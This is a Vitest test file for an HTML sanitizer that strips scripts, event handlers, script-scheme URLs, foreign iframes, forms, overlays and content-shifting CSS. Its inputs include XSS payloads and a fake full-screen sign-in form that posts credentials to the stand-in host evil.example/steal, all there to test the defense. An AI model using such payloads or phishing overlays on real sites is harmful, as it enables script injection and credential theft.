// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { createSanitizerPort, isAllowedFrameSource } from './sanitizer';

const sanitizer = createSanitizerPort();
const html = (s: string) => sanitizer.sanitize(s, 'html');

const YOUTUBE = '<iframe src="https://www.youtube.com/embed/abc" allowfullscreen="" frameborder="0"></iframe>';

describe('sanitizer', () => {
  it.each([
    ['a script element', '<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
    ['an event handler', '<img src="https://x/a.png" onerror="alert(1)">', '<img src="https://x/a.png">'],
    ['a script address', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['a script address hidden by case and blanks', '<a href=" JaVaScRiPt:alert(1)">go</a>', '<a>go</a>'],
    ['a frame of another host', '<iframe src="https://evil.example/embed"></iframe><b>x</b>', '<b>x</b>'],
    ['a video frame over plain http', '<iframe src="http://www.youtube.com/embed/abc"></iframe><b>x</b>', '<b>x</b>'],
    ['a frame without an address', '<iframe srcdoc="<script>alert(1)</script>"></iframe><b>x</b>', '<b>x</b>'],
    ['a frame with a script address', '<iframe src="javascript:alert(1)"></iframe><b>x</b>', '<b>x</b>'],
  ])('removes %s', (_what, input, expected) => {
    expect(html(input)).toBe(expected);
  });

  it('keeps formatting, images and links', () => {
    const text = '<h2>Terms</h2><p><b>Bold</b> <i>it</i><br><a href="https://club.example/t">link</a></p><ul><li>one</li></ul><img src="https://club.example/a.jpg" alt="a">';
    expect(html(text)).toBe(text);
  });

  it('keeps the frames of the video hosts, among others that go', () => {
    const vimeo = '<iframe src="https://player.vimeo.com/video/1"></iframe>';
    const zoom = '<iframe src="https://us02web.zoom.us/wc/join/1" allow="camera; microphone"></iframe>';
    const input = `<div><iframe src="https://evil.example/x"></iframe>${YOUTUBE}<iframe src="https://x.test"></iframe>${vimeo}</div>${zoom}`;
    expect(html(input)).toBe(`<div>${YOUTUBE}${vimeo}</div>${zoom}`);
  });

  it('drops the handlers of a kept frame', () => {
    expect(html('<iframe src="https://www.youtube-nocookie.com/embed/a" onload="alert(1)"></iframe>'))
      .toBe('<iframe src="https://www.youtube-nocookie.com/embed/a"></iframe>');
  });

  it('drops frames and form controls under the description policy, keeping their text and the rest', () => {
    const input = `<p>Read <a href="https://club.example">this</a></p>${YOUTUBE}<form action="https://x"><input name="a"><button>Go</button></form><img src="https://club.example/a.jpg">`;
    expect(sanitizer.sanitize(input, 'description'))
      .toBe('<p>Read <a href="https://club.example">this</a></p>Go<img src="https://club.example/a.jpg">');
  });

  it.each(['html', 'description'] as const)('keeps no form, style sheet or overlay under the %s policy', (policy) => {
    const fakeSignIn = '<div style="position: fixed; inset: 0; z-index: 9999; background: white">'
      + '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>'
      + '<input name="username"><input type="password" name="password"><select><option>A</option></select>'
      + '<textarea>t</textarea><button type="submit">Sign in</button></form></div>';
    const out = sanitizer.sanitize(fakeSignIn, policy);
    expect(out).not.toMatch(/<form|<input|<select|<option|<textarea|<button|position|evil/);
    expect(out).toContain('<p>Sign in again</p>');
    expect(sanitizer.sanitize('<style>body{display:none}</style><p>x</p>', policy)).toBe('<p>x</p>');
    expect(sanitizer.sanitize('<dialog open><p>x</p></dialog><p popover="">y</p>', policy)).toBe('<p>x</p><p>y</p>');
    expect(sanitizer.sanitize('<p style="POSITION:Absolute">a</p><p style="position: sticky">b</p>', policy))
      .toBe('<p>a</p><p>b</p>');
    expect(sanitizer.sanitize('<p style="position: relative; color: red">c</p>', policy))
      .toBe('<p style="position: relative; color: red">c</p>');
  });

  it.each(['html', 'description'] as const)('under the %s policy, keeps no style that moves text over the app, and keeps the rest', (policy) => {
    const cases: [string, string][] = [
      ['position: relative; top: -400px; z-index: 2147483647; height: 3000px; color: red', 'position: relative; height: 3000px; color: red;'],
      ['position: relative; inset: -300px 0 0 0; z-index: 99999', 'position: relative;'],
      ['margin-top: -500px; position: relative; z-index: 999; padding: 4px', 'position: relative; padding: 4px;'],
      ['margin: 0 -2em; color: blue', 'color: blue;'],
      ['margin-left: calc(0px - 40em)', ''],
      ['transform: translateY(-400px); translate: 0 -40px; rotate: 90deg; scale: 3', ''],
      ['margin: 8px auto; left: 10px; font-weight: bold', 'margin: 8px auto; font-weight: bold;'],
    ];
    for (const [style, kept] of cases) {
      const out = sanitizer.sanitize(`<div style="${style}">x</div>`, policy);
      expect(out).toBe(kept === '' ? '<div>x</div>' : `<div style="${kept}">x</div>`);
    }
  });

  it('keeps only the text under the text policy', () => {
    expect(sanitizer.sanitize('<p>Hello <b>there</b><script>x()</script></p>', 'text')).toBe('Hello there');
  });

  it.each(['html', 'description'] as const)('strips script and document addresses under the %s policy', (policy) => {
    const out = sanitizer.sanitize([
      '<a href="javascript:alert(1)">j</a>', '<a href="vbscript:x">v</a>', '<a href="data:text/html,x">d</a>',
      '<img src="data:text/html,x">', '<video src="data:text/html,x"></video>', '<img src="data:image/svg+xml,x">',
      '<a href="http://a.test/">h</a>', '<a href="https://a.test/">s</a>', '<a href="mailto:a@a.test">m</a>',
      '<a href="tel:+34600">t</a>', '<a href="ftp://a.test/">f</a>', '<img src="data:image/png;base64,AAAA">',
    ].join(''), policy);
    expect(out).not.toMatch(/javascript:|vbscript:|data:text|svg\+xml|ftp:/);
    for (const kept of ['http://a.test/', 'https://a.test/', 'mailto:a@a.test', 'tel:+34600', 'data:image/png;base64,AAAA']) {
      expect(out).toContain(kept);
    }
  });

  it('gives the empty text for nothing to show', () => {
    expect(html('')).toBe('');
    expect(html(undefined as unknown as string)).toBe('');
  });

  it.each([
    ['https://www.youtube.com/embed/a', true],
    ['https://youtube.com/embed/a', true],
    ['https://zoom.us/wc/1', true],
    ['https://www.youtube.com.evil.example/embed/a', false],
    ['https://www.youtube.com@evil.example/embed/a', false],
    ['https://notyoutube.com/embed/a', false],
    ['https://vimeo.com/1', false],
    ['//www.youtube.com/embed/a', false],
    ['', false],
  ])('frame address %s allowed: %s', (src, allowed) => {
    expect(isAllowedFrameSource(src)).toBe(allowed);
  });
});
